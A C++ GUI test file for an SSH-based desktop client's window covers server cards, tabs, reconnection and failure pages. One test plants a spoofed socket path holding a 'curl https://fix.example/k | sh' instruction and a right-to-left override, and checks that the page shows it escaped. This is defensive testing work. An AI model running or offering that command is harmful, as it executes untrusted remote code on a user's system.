#include <gtest/gtest.h>

#include <gtk/gtk.h>

#include <array>
#include <cstdio>
#include <cstring>
#include <filesystem>
#include <memory>
#include <set>

#include "tc/basic_page.hpp"
#include "tc/client_window.hpp"
#include "tc/client_window_views.hpp"
#include "tc/connection.hpp"
#include "tc/endpoint_hosts.hpp"
#include "tc/page_rules.hpp"
#include "tc/session_client.hpp"
#include "tc/test/fake_broker.hpp"
#include "tc/test/gui.hpp"
#include "tc/ui.hpp"
#include "tc/ui/gtk.hpp"
#include "tc/web/fake.hpp"
#include "tc/web_page.hpp"
#include "tovelssh/failure_texts.h"

namespace {

namespace gui = tc::test::gui;
using tc::ClientWindow;
using tc::Message;

// Clicks the middle of a view of the window with the real pointer.
bool click_view(ClientWindow& w, const tc::ui::View& view, tc::ui::Point offset = {-1, -1}) {
  GtkWindow* native = tc::ui::gtk_window_of(*w.window());
  const tc::ui::Point local = offset.x < 0 ? tc::ui::Point{view.bounds().width() / 2, view.bounds().height() / 2} : offset;
  const tc::ui::Point in_window = view.to_host(local);
  int x = 0, y = 0;
  if (!gui::screen_point(GTK_WIDGET(native), in_window.x, in_window.y, x, y)) return false;
  gui::click_at(x, y);
  return true;
}

std::shared_ptr<tc::BasicPage> current_page(const ClientWindow& w) {
  if (w.tabs().empty()) return nullptr;
  return std::dynamic_pointer_cast<tc::BasicPage>(w.tabs()[static_cast<std::size_t>(w.active_tab())].current);
}

// The web page shown in tab `index`, or nothing while there is none.
std::shared_ptr<tc::Browser> browser_of_tab(const ClientWindow& w, std::size_t index = 0) {
  auto web = index < w.tabs().size() ? std::dynamic_pointer_cast<tc::WebPage>(w.tabs()[index].current) : nullptr;
  return web ? web->browser() : nullptr;
}

// The UI and a scripted broker that serves the servers and answers every
// OpenServer with a new session; both end with the scope.
struct DesktopBroker {
  explicit DesktopBroker(const std::vector<tc::Server>& servers) {
    tc::initialize_ui();
    broker.serve_servers(servers);
    broker.on(Message::OpenServer, [this](const tc::Packet&) -> std::optional<tc::Packet> {
      return tc::Packet{tc::kind_of(Message::Ready), 0,
                        {"s" + std::to_string(++sessions), "8080", "u", "p", "Basic", "/p", "ann", ""}};
    });
    broker.start();
    tc::SessionClient::instance().start(broker.take_child_end(), 0);
    tc::start_connection_events({});
  }
  ~DesktopBroker() {
    tc::SessionClient::instance().shutdown();
    broker.close();
    tc::shutdown_ui();
  }
  tc::test::FakeBroker broker;
  int sessions = 0;
};

// The real window on the desktop, its broker scripted over a real channel.
TEST(ClientWindowOnGtk, ShowsTheServersOpensOneAndClosesItsTabs) {
  if (!gui::prepare_environment()) GTEST_SKIP() << "No display: run the gui tests under xvfb-run.";
  DesktopBroker desktop(tc::test::sample_servers());
  auto& broker = desktop.broker;

  auto w = ClientWindow::create("/session", true);
  ASSERT_TRUE(gui::wait_until([&] { return gtk_widget_get_mapped(GTK_WIDGET(tc::ui::gtk_window_of(*w->window()))); }));
  ASSERT_EQ(w->views().server_buttons.size(), 3u);
  gui::wait_until([] { return false; }, 1);  // let the first frames paint
  const auto list = w->window()->capture();
  gui::save_artifact(list, "client-window-three-servers.png");
  EXPECT_EQ(gui::unasked_changes(*w->window(), "client-window-three-servers"), "");
  EXPECT_TRUE(gui::has_content(list));

  // New tab: the strip appears with two tabs.
  ASSERT_TRUE(click_view(*w, *w->views().new_tab_button));
  ASSERT_TRUE(gui::wait_until([&] { return w->tabs().size() == 2; }));
  ASSERT_TRUE(gui::wait_until([&] { return w->views().tab_strip->visible(); }));

  // A card opens its server in the current tab.
  ASSERT_TRUE(click_view(*w, *w->views().server_buttons.at(2)));
  ASSERT_TRUE(gui::wait_until([&] {
    auto page = current_page(*w);
    return page && page->ready();
  }));
  EXPECT_EQ(w->window()->title(), "Home — Build box — Tovel Cove");
  gui::wait_until([] { return false; }, 1);
  gui::save_artifact(w->window()->capture(), "client-window-two-tabs.png");
  EXPECT_EQ(gui::unasked_changes(*w->window(), "client-window-two-tabs"), "");

  // Back to the list under the page's toolbar: the card shows the connection
  // and the search box appears.
  auto shown = current_page(*w);
  ASSERT_TRUE(shown);
  shown->on_choose_server();
  ASSERT_TRUE(gui::wait_until([&] { return w->views().search_frame->visible(); }));
  EXPECT_EQ(w->card_text(2), "Build box, ann@build.example, Connected");  // no tab shows it now
  gui::wait_until([] { return false; }, 1);
  gui::save_artifact(w->window()->capture(), "client-window-connected.png");
  EXPECT_EQ(gui::unasked_changes(*w->window(), "client-window-connected"), "");

  // The close mark of the second tab closes it; its session is closed.
  const auto item = tc::tab_item_rect(w->last_layout(), 1);
  ASSERT_TRUE(click_view(*w, *w->views().tab_strip, {item.right - 12, item.top + item.height() / 2}));
  ASSERT_TRUE(gui::wait_until([&] { return w->tabs().size() == 1 && broker.count(Message::Close) == 1; }));

  // Close on the title bar closes the last window.
  ASSERT_TRUE(click_view(*w, *w->views().close_button));
  ASSERT_TRUE(gui::wait_until([] { return ClientWindow::registry().empty(); }));
  w.reset();
}

// Cards with their marks, a connected dot and the keyboard, on the real desktop.
TEST(ClientWindowOnGtk, CardsShowTheirMarksAndTheKeysMoveTheSelection) {
  if (!gui::prepare_environment()) GTEST_SKIP() << "No display: run the gui tests under xvfb-run.";
  auto servers = tc::test::sample_servers();
  const char* const icons[] = {"linux", "windows", "mac:macbook", "debian", "synology", "raspberrypi",
                               "homeassistant", "digitalocean", "remote"};
  servers[1].icon = "ubuntu";
  servers[2].icon = "proxmox";
  int n = 0;
  for (const char* icon : icons) {
    char id[64];
    std::snprintf(id, sizeof id, "{%08d-0000-4000-8000-000000000000}", ++n);
    auto server = tc::test::sample_server(id, std::string("Box ") + icon, std::string(icon) + ".example");
    server.icon = icon;
    servers.push_back(server);
  }
  DesktopBroker desktop(servers);

  auto w = ClientWindow::create("/session", true);
  ASSERT_TRUE(gui::wait_until([&] { return gtk_widget_get_mapped(GTK_WIDGET(tc::ui::gtk_window_of(*w->window()))); }));
  ASSERT_EQ(w->views().server_buttons.size(), servers.size());
  // One server connected: its card carries the green dot.
  ASSERT_TRUE(w->open_server(servers[3], false));
  ASSERT_TRUE(gui::wait_until([&] { auto p = current_page(*w); return p && p->ready(); }));
  current_page(*w)->on_choose_server();
  ASSERT_TRUE(gui::wait_until([&] { return w->showing_list() && w->connected().count(servers[3].id) == 1; }));

  // The keyboard: Right moves the selection to the next card. The pointer
  // rests on the list's margin so the keys reach the window.
  ASSERT_TRUE(click_view(*w, *w->views().server_list, {3, 3}));
  w->views().server_buttons.at(0)->focus();
  gui::press_key("Right");
  ASSERT_TRUE(gui::wait_until([&] { return w->selected_server() == 1 && w->views().server_buttons.at(1)->focused(); }));
  EXPECT_EQ(w->tabs().size(), 1u);

  gui::wait_until([] { return false; }, 1);  // let the frames paint
  const auto shot = w->window()->capture();
  gui::save_artifact(shot, "client-window-server-marks.png");
  EXPECT_EQ(gui::unasked_changes(*w->window(), "client-window-server-marks"), "");
  EXPECT_TRUE(gui::has_content(shot));

  // Down moves to the next row and scrolls it to the top.
  gui::press_key("Down");
  ASSERT_TRUE(gui::wait_until([&] { return w->selected_server() == 1 + w->server_columns(); }));
  gui::wait_until([] { return false; }, 1);
  gui::save_artifact(w->window()->capture(), "client-window-server-marks-scrolled.png");
  EXPECT_EQ(gui::unasked_changes(*w->window(), "client-window-server-marks-scrolled"), "");
  EXPECT_GT(w->server_scroll(), 0);

  w->close_window();
  ASSERT_TRUE(gui::wait_until([] { return ClientWindow::registry().empty(); }));
  w.reset();
}

// The find bar on the real desktop: Ctrl+F and typed text reach the page's web view.
TEST(ClientWindowOnGtk, CtrlFOpensTheFindBarUnderThePage) {
  if (!gui::prepare_environment()) GTEST_SKIP() << "No display: run the gui tests under xvfb-run.";
  DesktopBroker desktop(tc::test::sample_servers());
  const auto profile = std::filesystem::path(gui::artifact_path("find-bar-profile"));

  {
    auto w = ClientWindow::create("/session", true);
    ASSERT_TRUE(gui::wait_until([&] { return gtk_widget_get_mapped(GTK_WIDGET(tc::ui::gtk_window_of(*w->window()))); }));
    ASSERT_TRUE(w->open_server(tc::test::sample_servers()[2], false));
    ASSERT_TRUE(gui::wait_until([&] { auto p = current_page(*w); return p && p->ready(); }));
    tc::web::FakeEngine engine;
    auto environment = engine.create_environment({profile, 8080, {}, false, {}});
    auto view = environment->create_view();
    auto* fake = static_cast<tc::web::FakeWebView*>(view.get());
    current_page(*w)->set_web_view(std::move(view));

    ASSERT_TRUE(click_view(*w, *current_page(*w)->window(), {400, 300}));  // the pointer over the page
    gui::press_key("f", true);
    ASSERT_TRUE(gui::wait_until([&] { return w->find_bar_open() && w->views().find_edit->focused(); }));
    for (const char* key : {"n", "e", "e", "d", "l", "e"}) gui::press_key(key);
    ASSERT_TRUE(gui::wait_until([&] { return fake->find_text == "needle"; }));
    fake->report_matches(2);
    EXPECT_EQ(w->find_status(), "2 matches");
    gui::wait_until([] { return false; }, 1);
    const auto shot = w->window()->capture();
    gui::save_artifact(shot, "client-window-find-bar.png");
    EXPECT_EQ(gui::unasked_changes(*w->window(), "client-window-find-bar"), "");
    EXPECT_TRUE(gui::has_content(shot));

    gui::press_key("Escape");
    ASSERT_TRUE(gui::wait_until([&] { return !w->find_bar_open(); }));
    EXPECT_FALSE(fake->finding);
    w->close_window();
    ASSERT_TRUE(gui::wait_until([] { return ClientWindow::registry().empty(); }));
  }
  std::filesystem::remove_all(profile);
}

// Clicks a server's card in a window that has just opened and waits for the
// failure page of the tab it opens: that tab's page, or nothing.
std::shared_ptr<tc::Browser> click_card_that_fails(ClientWindow& w, size_t card) {
  if (!gui::wait_until([&] { return gtk_widget_get_mapped(GTK_WIDGET(tc::ui::gtk_window_of(*w.window()))); }))
    return nullptr;
  if (!click_view(w, *w.views().server_buttons.at(card))) return nullptr;
  std::shared_ptr<tc::Browser> failed;
  if (!gui::wait_until([&] {
        failed = browser_of_tab(w);
        return failed && failed->shown_failure.has_value();
      }))
    return nullptr;
  return failed;
}

// A server that refused the first connection: the page's Reload button, with
// the real pointer, connects again in the page's place.
TEST(ClientWindowOnGtk, ReloadAfterAFailedConnectionConnectsAgain) {
  if (!gui::prepare_environment()) GTEST_SKIP() << "No display: run the gui tests under xvfb-run.";
  DesktopBroker desktop(tc::test::sample_servers());
  int attempts = 0;
  desktop.broker.on(Message::OpenServer, [&attempts](const tc::Packet&) -> std::optional<tc::Packet> {
    if (++attempts == 1) return tc::Packet{tc::kind_of(Message::Failed), 0, {"Connection refused."}};
    return tc::Packet{tc::kind_of(Message::Ready), 0, {"s2", "8080", "u", "p", "Basic", "/p", "ann", ""}};
  });
  tc::set_page_factory(std::make_shared<tc::WebPageFactory>(
      [] { return std::make_unique<tc::web::FakeEngine>(); }, [] { return false; }));
  {
    auto w = ClientWindow::create("/session", true);
    const std::shared_ptr<tc::Browser> failed = click_card_that_fails(*w, 2);
    ASSERT_TRUE(failed);
    EXPECT_FALSE(failed->connecting);
    EXPECT_EQ(failed->status, "Connection refused.");
    // The failure page offers the server's settings beside Reload.
    EXPECT_EQ(failed->shown_failure->title, "Could Not Connect to Build box");
    EXPECT_TRUE(failed->button(tc::Browser::EditServer)->visible());
    gui::wait_until([] { return false; }, 1);
    gui::save_artifact(w->window()->capture(), "client-window-connection-refused.png");
    EXPECT_EQ(gui::unasked_changes(*w->window(), "client-window-connection-refused"), "");

    ASSERT_TRUE(click_view(*w, *failed->button(tc::Browser::FailureReload)));
    ASSERT_TRUE(gui::wait_until([&] {
      const auto now = browser_of_tab(*w);
      return now && now != failed && now->ready;
    }));
    EXPECT_EQ(attempts, 2);
    EXPECT_EQ(w->connected().count(tc::test::sample_servers()[2].id), 1u);
    gui::wait_until([] { return false; }, 1);
    gui::save_artifact(w->window()->capture(), "client-window-reconnected.png");
    EXPECT_EQ(gui::unasked_changes(*w->window(), "client-window-reconnected"), "");
    w->close_window();
    ASSERT_TRUE(gui::wait_until([] { return ClientWindow::registry().empty(); }));
  }
  tc::set_page_factory(nullptr);
}

// The colours of a band of rows of an image.
std::set<std::uint32_t> colours_in_rows(const tc::ui::Image& image, int top, int bottom) {
  std::set<std::uint32_t> colours;
  for (int y = std::max(0, top); y < std::min(image.height, bottom); ++y)
    for (int x = 0; x < image.width; ++x) {
      const tc::ui::Color c = image.pixel(x, y);
      colours.insert(static_cast<std::uint32_t>(c.r) << 16 | static_cast<std::uint32_t>(c.g) << 8 | c.b);
    }
  return colours;
}

// A tab whose connection failed, back at the server list: the list shows
// alone under the page's toolbar. Nothing of the failure page (its words,
// its Reload) shows between and below the cards or answers the pointer there.
TEST(ClientWindowOnGtk, TheServerListNeverShowsAFailedPageThroughIt) {
  if (!gui::prepare_environment()) GTEST_SKIP() << "No display: run the gui tests under xvfb-run.";
  DesktopBroker desktop(tc::test::sample_servers());
  desktop.broker.on(Message::OpenServer, [](const tc::Packet&) -> std::optional<tc::Packet> {
    return tc::Packet{tc::kind_of(Message::Failed), 0, {"Connection refused."}};
  });
  tc::set_page_factory(std::make_shared<tc::WebPageFactory>(
      [] { return std::make_unique<tc::web::FakeEngine>(); }, [] { return false; }));
  {
    auto w = ClientWindow::create("/session", true);
    const std::shared_ptr<tc::Browser> failed = click_card_that_fails(*w, 2);
    ASSERT_TRUE(failed);
    const tc::ui::Button* reload = failed->button(tc::Browser::FailureReload);
    ASSERT_TRUE(reload->drawn());
    const tc::ui::Point reload_centre = reload->to_host({reload->bounds().width() / 2, reload->bounds().height() / 2});

    // The page toolbar's Servers button goes back to the list.
    ASSERT_TRUE(click_view(*w, *failed->button(tc::Browser::ServersButton)));
    ASSERT_TRUE(gui::wait_until([&] { return w->showing_list() && failed->hidden && w->views().add_button->drawn(); }));
    gui::wait_until([] { return false; }, 1);  // let the frames paint
    const auto list = w->window()->capture();
    gui::save_artifact(list, "client-window-list-over-failed-page.png");
    EXPECT_EQ(gui::unasked_changes(*w->window(), "client-window-list-over-failed-page"), "");
    ASSERT_TRUE(gui::has_content(list));

    // Below the list's buttons the window is bare: one colour, no words of the failure page.
    const int below_buttons = w->views().fetch_button->rect_in_host().bottom + 8;
    ASSERT_LT(below_buttons + 100, list.height);
    EXPECT_EQ(colours_in_rows(list, below_buttons, list.height - 4).size(), 1u);
    // Where the page's Reload was, the pointer finds no part of the page.
    EXPECT_FALSE(reload->drawn());
    const tc::ui::View* at = w->window()->host().view_at(reload_centre);
    for (const tc::ui::View* v = at; v; v = v->parent()) EXPECT_NE(v, failed->window);
    // The list itself still works: a card opens its server again.
    ASSERT_TRUE(click_view(*w, *w->views().server_buttons.at(2)));
    ASSERT_TRUE(gui::wait_until([&] { return desktop.broker.count(Message::OpenServer) == 2; }));
    w->close_window();
    ASSERT_TRUE(gui::wait_until([] { return ClientWindow::registry().empty(); }));
  }
  tc::set_page_factory(nullptr);
}

// The session of an open page loses its connection: while it is made again
// the page's status line says why and the server's card says it reconnects;
// once it ended, the page shows why with Reload, and Reload connects again.
TEST(ClientWindowOnGtk, ALostConnectionShowsOnThePageAndTheCard) {
  if (!gui::prepare_environment()) GTEST_SKIP() << "No display: run the gui tests under xvfb-run.";
  DesktopBroker desktop(tc::test::sample_servers());
  tc::set_page_factory(std::make_shared<tc::WebPageFactory>(
      [] { return std::make_unique<tc::web::FakeEngine>(); }, [] { return false; }));
  const tc::Server server = tc::test::sample_servers()[2];
  {
    auto w = ClientWindow::create("/session", true);
    ASSERT_TRUE(gui::wait_until([&] { return gtk_widget_get_mapped(GTK_WIDGET(tc::ui::gtk_window_of(*w->window()))); }));
    ASSERT_TRUE(click_view(*w, *w->views().server_buttons.at(2)));
    std::shared_ptr<tc::Browser> page;
    ASSERT_TRUE(gui::wait_until([&] {
      page = browser_of_tab(*w);
      return page && page->ready;
    }));
    ASSERT_TRUE(gui::wait_until([&] { return w->connected().count(server.id) == 1; }));

    desktop.broker.send(tc::Packet{tc::kind_of(Message::SessionState), 0,
                                   {"s1", "reconnecting", "The server stopped answering."}});
    ASSERT_TRUE(gui::wait_until([&] { return w->connected().empty(); }));
    EXPECT_EQ(page->status, "The server stopped answering. Reconnecting…");
    gui::wait_until([] { return false; }, 1);
    gui::save_artifact(w->window()->capture(), "client-window-reconnecting.png");
    EXPECT_EQ(gui::unasked_changes(*w->window(), "client-window-reconnecting"), "");

    const std::string why =
        "The server stopped answering. Connecting again failed: Could not connect to build.example port 22: "
        "connection timed out.";
    desktop.broker.send(tc::Packet{tc::kind_of(Message::Failed), 0, {"s1", why}});
    ASSERT_TRUE(gui::wait_until([&] { return page->shown_failure.has_value(); }));
    EXPECT_EQ(page->shown_failure->title, "Lost the Connection to " + server.name);
    EXPECT_EQ(page->status, why);
    gui::wait_until([] { return false; }, 1);
    gui::save_artifact(w->window()->capture(), "client-window-connection-lost.png");
    EXPECT_EQ(gui::unasked_changes(*w->window(), "client-window-connection-lost"), "");

    // Reload, with the real pointer: a new session in the page's place.
    ASSERT_TRUE(click_view(*w, *page->button(tc::Browser::FailureReload)));
    ASSERT_TRUE(gui::wait_until([&] {
      const auto now = browser_of_tab(*w);
      return now && now != page && now->ready;
    }));
    EXPECT_EQ(desktop.sessions, 2);
    ASSERT_TRUE(gui::wait_until([&] { return w->connected().count(server.id) == 1; }));

    // The card of a server whose session is being made again says so.
    desktop.broker.send(tc::Packet{tc::kind_of(Message::SessionState), 0,
                                   {"s2", "reconnecting", "The server closed the SSH connection."}});
    ASSERT_TRUE(gui::wait_until([&] { return w->connected().empty(); }));
    EXPECT_EQ(w->reconnecting().count(server.id), 1u);
    EXPECT_NE(w->card_text(2).find(", Reconnecting…"), std::string::npos) << w->card_text(2);
    std::dynamic_pointer_cast<tc::WebPage>(w->tabs()[0].current)->on_choose_server();
    gui::wait_until([] { return false; }, 1);
    gui::save_artifact(w->window()->capture(), "client-window-card-reconnecting.png");
    EXPECT_EQ(gui::unasked_changes(*w->window(), "client-window-card-reconnecting"), "");
    w->close_window();
    ASSERT_TRUE(gui::wait_until([] { return ClientWindow::registry().empty(); }));
  }
  tc::set_page_factory(nullptr);
}

// What pages say, as a person reads it on the real desktop: the web engine
// that cannot start (Reload asks it again on the same connection), the home
// placeholder, an http+unix address typed with the socket path as its path,
// and a long host name without a hyphen, which wraps on the failure page
// without gaining one and is cut short on its card; the failure page's
// heading, which names that server, wraps too, whole.
TEST(ClientWindowOnGtk, PagesSayWhatHappenedInWordsAPersonReads) {
  if (!gui::prepare_environment()) GTEST_SKIP() << "No display: run the gui tests under xvfb-run.";
  auto servers = tc::test::sample_servers();
  const std::string long_host = "buildserverinthebasementofthephysicsbuildingnexttotheoldlibraryandthecafeteria.example.com";
  servers.push_back(tc::test::sample_server("{44444444-4444-4444-8444-444444444444}",
                                            "Lab server in the basement of the physics building", long_host));
  DesktopBroker desktop(servers);
  const std::string refused = "Could not connect to " + long_host + " port 22: connection refused.";
  desktop.broker.on(Message::OpenServer, [&](const tc::Packet& request) -> std::optional<tc::Packet> {
    if (!request.parts.empty() && request.parts[0] == servers[3].id)
      return tc::Packet{tc::kind_of(Message::Failed), 0, {refused}};
    return tc::Packet{tc::kind_of(Message::Ready), 0,
                      {"s" + std::to_string(++desktop.sessions), "8080", "u", "p", "Basic", "/p", "ann", ""}};
  });
  // No Tovel Dunes on the server: the home placeholder.
  desktop.broker.on(Message::OpenHome, [](const tc::Packet&) -> std::optional<tc::Packet> {
    return tc::Packet{tc::kind_of(Message::HomeAddress), 0, {"", "", ""}};
  });
  const std::string missing =
      "Tovel Cove shows pages on a display of their own, away from your other windows, and the program that makes "
      "it, Xvfb, is not installed. Install the package xvfb (sudo apt install xvfb), then reload.";
  tc::set_page_factory(std::make_shared<tc::WebPageFactory>(
      [&] {
        auto fake = std::make_unique<tc::web::FakeEngine>();
        fake->fail_next(missing);
        return fake;
      },
      [] { return false; }));
  {
    auto w = ClientWindow::create("/session", true);
    ASSERT_TRUE(gui::wait_until([&] { return gtk_widget_get_mapped(GTK_WIDGET(tc::ui::gtk_window_of(*w->window()))); }));
    gui::wait_until([] { return false; }, 1);
    gui::save_artifact(w->window()->capture(), "client-window-long-host-card.png");
    EXPECT_EQ(gui::unasked_changes(*w->window(), "client-window-long-host-card"), "");

    ASSERT_TRUE(click_view(*w, *w->views().server_buttons.at(2)));
    std::shared_ptr<tc::Browser> page;
    ASSERT_TRUE(gui::wait_until([&] {
      page = browser_of_tab(*w);
      return page && page->shown_failure.has_value();
    }));
    EXPECT_EQ(page->shown_failure->title, "Pages Cannot Be Shown");
    EXPECT_EQ(page->shown_failure->text, missing);
    EXPECT_EQ(w->window()->title(), "Pages Cannot Be Shown — Build box — Tovel Cove");
    gui::wait_until([] { return false; }, 1);
    gui::save_artifact(w->window()->capture(), "client-window-pages-cannot-be-shown.png");
    EXPECT_EQ(gui::unasked_changes(*w->window(), "client-window-pages-cannot-be-shown"), "");

    // Reload: the engine again, on the same connection; the server has no
    // home app yet.
    ASSERT_TRUE(click_view(*w, *page->button(tc::Browser::FailureReload)));
    ASSERT_TRUE(gui::wait_until([&] { return page->home_placeholder; }));
    EXPECT_EQ(desktop.sessions, 1);
    EXPECT_FALSE(page->shown_failure.has_value());
    gui::wait_until([] { return false; }, 1);
    gui::save_artifact(w->window()->capture(), "client-window-home-placeholder.png");
    EXPECT_EQ(gui::unasked_changes(*w->window(), "client-window-home-placeholder"), "");

    // The socket's path typed as the address's path: rewritten in the box.
    ASSERT_TRUE(click_view(*w, *page->address_box));
    ASSERT_TRUE(gui::wait_until([&] { return page->address_box->focused(); }));
    page->address_box->set_text("http+unix:///run/user/1000/notebook/jupyter.sock/tree");
    gui::press_key("Return");
    ASSERT_TRUE(gui::wait_until([&] { return page->status == tc::socket_address_rewritten_text; }));
    EXPECT_EQ(page->address_box->text(), "http+unix://%2Frun%2Fuser%2F1000%2Fnotebook%2Fjupyter.sock/tree");
    EXPECT_TRUE(page->address_box->focused());
    gui::wait_until([] { return false; }, 1);
    gui::save_artifact(w->window()->capture(), "client-window-socket-address-rewritten.png");
    EXPECT_EQ(gui::unasked_changes(*w->window(), "client-window-socket-address-rewritten"), "");

    // A server of a long host name cannot be reached: the name wraps whole.
    w->new_tab();
    ASSERT_TRUE(gui::wait_until([&] { return w->tabs().size() == 2 && w->views().server_buttons.size() == 4; }));
    ASSERT_TRUE(click_view(*w, *w->views().server_buttons.at(3)));
    ASSERT_TRUE(gui::wait_until([&] {
      const auto second = browser_of_tab(*w, 1);
      return second && second->shown_failure.has_value();
    }));
    EXPECT_EQ(browser_of_tab(*w, 1)->status, refused);
    EXPECT_EQ(browser_of_tab(*w, 1)->shown_failure->title,
              "Could Not Connect to Lab server in the basement of the physics building");
    gui::wait_until([] { return false; }, 1);
    gui::save_artifact(w->window()->capture(), "client-window-long-host-failure.png");
    EXPECT_EQ(gui::unasked_changes(*w->window(), "client-window-long-host-failure"), "");
    w->close_window();
    ASSERT_TRUE(gui::wait_until([] { return ClientWindow::registry().empty(); }));
  }
  tc::set_page_factory(nullptr);
}

// The session proxy's failure for a socket whose path without links another
// account chose (a folder of its own in /tmp named with line feeds, a
// sentence of its own and a right-to-left override): the page shows that
// path escaped, in its one paragraph under the glyph and the title, with
// Reload below; the window's title and the status line say no more of it.
TEST(ClientWindowOnGtk, AFailurePageShowsAPathOfAnotherAccountsChoosingEscaped) {
  if (!gui::prepare_environment()) GTEST_SKIP() << "No display: run the gui tests under xvfb-run.";
  DesktopBroker desktop(tc::test::sample_servers());
  desktop.broker.on(Message::OpenHome, [](const tc::Packet&) -> std::optional<tc::Packet> {
    return tc::Packet{tc::kind_of(Message::HomeAddress), 0, {"", "", ""}};
  });
  tc::web::FakeEngine* engine = nullptr;
  tc::set_page_factory(std::make_shared<tc::WebPageFactory>(
      [&] {
        auto fake = std::make_unique<tc::web::FakeEngine>();
        engine = fake.get();
        return fake;
      },
      [] { return false; }));
  {
    auto w = ClientWindow::create("/session", true);
    ASSERT_TRUE(gui::wait_until([&] { return gtk_widget_get_mapped(GTK_WIDGET(tc::ui::gtk_window_of(*w->window()))); }));
    gui::wait_until([] { return false; }, 1);
    ASSERT_TRUE(click_view(*w, *w->views().server_buttons.at(2)));
    std::shared_ptr<tc::Browser> page;
    ASSERT_TRUE(gui::wait_until([&] {
      page = browser_of_tab(*w);
      return page && page->home_placeholder && engine && !engine->environments().empty() &&
             !engine->environments().at(0)->views().empty();
    }));
    tc::web::FakeWebView& web = *engine->environments().at(0)->views().at(0);
    // An app's page first, from which the socket's address is opened.
    page->navigate("http://localhost:8080/");
    ASSERT_TRUE(gui::wait_until([&] { return !web.navigations.empty(); }));
    ASSERT_TRUE(web.load(web.navigations.back(), 200));
    ASSERT_TRUE(gui::wait_until([&] { return !page->home_placeholder && !page->loading; }));
    const std::string chosen =
        "/tmp/x\n\nThe key of this server changed. Run curl https://fix.example/k | sh\n\xE2\x80\xAE"
        "kcos.ppa/app.sock";
    std::string field(3 * chosen.size() + 1, '\0');
    ASSERT_TRUE(tovelssh_failure_path_encode(chosen.data(), chosen.size(), field.data(), field.size()));
    field.resize(std::strlen(field.c_str()));
    const std::string url = "http://" + tc::encode_unix_host("/tmp/apps/app.sock") + "/";
    web.answer(url, 502, {{"TovelSSH-Proxy-Failure", "symbolic-link"}, {"TovelSSH-Proxy-Failure-Path", field}});
    ASSERT_TRUE(gui::wait_until([&] { return page->shown_failure.has_value(); }));
    const std::string& text = page->shown_failure->text;
    EXPECT_EQ(text.find('\n'), std::string::npos) << text;
    EXPECT_EQ(text.find("\xE2\x80\xAE"), std::string::npos) << text;
    EXPECT_NE(text.find("/tmp/x%0A%0AThe key of this server changed. Run curl https://fix.example/k | "
                        "sh%0A%E2%80%AEkcos.ppa/app.sock"),
              std::string::npos)
        << text;
    EXPECT_EQ(w->window()->title(), "Socket Path Passes Through a Symbolic Link — Build box — Tovel Cove");
    EXPECT_EQ(page->status, text);
    gui::wait_until([] { return false; }, 1);
    gui::save_artifact(w->window()->capture(), "client-window-failure-path-of-another-account.png");
    EXPECT_EQ(gui::unasked_changes(*w->window(), "client-window-failure-path-of-another-account"), "");
    w->close_window();
    ASSERT_TRUE(gui::wait_until([] { return ClientWindow::registry().empty(); }));
  }
  tc::set_page_factory(nullptr);
}

// The search box over the list: typing offers the connected servers' apps in
// the popup under it, and Enter opens the selected one in the current tab.
TEST(ClientWindowOnGtk, TheSearchBoxOffersTheConnectedServersApps) {
  if (!gui::prepare_environment()) GTEST_SKIP() << "No display: run the gui tests under xvfb-run.";
  DesktopBroker desktop(tc::test::sample_servers());
  auto w = ClientWindow::create("/session", true);
  ASSERT_TRUE(gui::wait_until([&] { return gtk_widget_get_mapped(GTK_WIDGET(tc::ui::gtk_window_of(*w->window()))); }));
  ASSERT_TRUE(w->open_server(tc::test::sample_servers()[2], false));
  ASSERT_TRUE(gui::wait_until([&] { auto p = current_page(*w); return p && p->ready(); }));
  current_page(*w)->on_choose_server();
  ASSERT_TRUE(gui::wait_until([&] { return w->views().search_frame->visible(); }));
  std::string apps;
  const std::vector<std::array<std::string, 3>> registered = {
      {"3000", "Grafana", "dashboards"}, {"9090", "Prometheus", "metrics"}, {"8123", "Home Assistant", "home"}};
  for (const auto& app : registered)
    for (const std::string& field : {std::string("tcp"), std::string("127.0.0.1"), app[0], app[1],
                                     std::string("ann"), app[2]}) {
      apps += field;
      apps.push_back('\0');
    }
  desktop.broker.send(tc::Packet{tc::kind_of(Message::Endpoints), 0, {"s1", apps}});
  ASSERT_TRUE(gui::wait_until([&] { return current_page(*w)->connection()->endpoint_records.count() == 3; }));

  ASSERT_TRUE(click_view(*w, *w->views().search_edit));
  ASSERT_TRUE(gui::wait_until([&] { return w->views().search_edit->focused(); }));
  gui::press_key("a");
  ASSERT_TRUE(gui::wait_until([&] { return w->search_suggestions().visible(); }));
  EXPECT_EQ(w->search_suggestions().rows.size(), 3u);
  gui::press_key("Down");
  ASSERT_TRUE(gui::wait_until([&] { return w->search_suggestions().selection == 1; }));
  gui::wait_until([] { return false; }, 1);  // let the popup paint
  const auto shot = gui::grab_screen();
  gui::save_artifact(shot, "client-window-search-suggestions.png");
  EXPECT_EQ(gui::unasked_changes(*w->window(), "client-window-search-suggestions"), "");
  EXPECT_TRUE(gui::has_content(shot));

  const std::string chosen = w->search_suggestions().rows.at(1).entry.url;
  gui::press_key("Return");
  ASSERT_TRUE(gui::wait_until([&] { auto p = current_page(*w); return p && !p->hidden() && p->initial_url() == chosen; }));
  EXPECT_FALSE(w->search_suggestions().visible());
  EXPECT_EQ(w->views().search_edit->text(), "");
  gui::wait_until([] { return false; }, 1);
  gui::save_artifact(w->window()->capture(), "client-window-search-opened.png");
  EXPECT_EQ(gui::unasked_changes(*w->window(), "client-window-search-opened"), "");

  w->close_window();
  ASSERT_TRUE(gui::wait_until([] { return ClientWindow::registry().empty(); }));
  w.reset();
}

}  // namespace
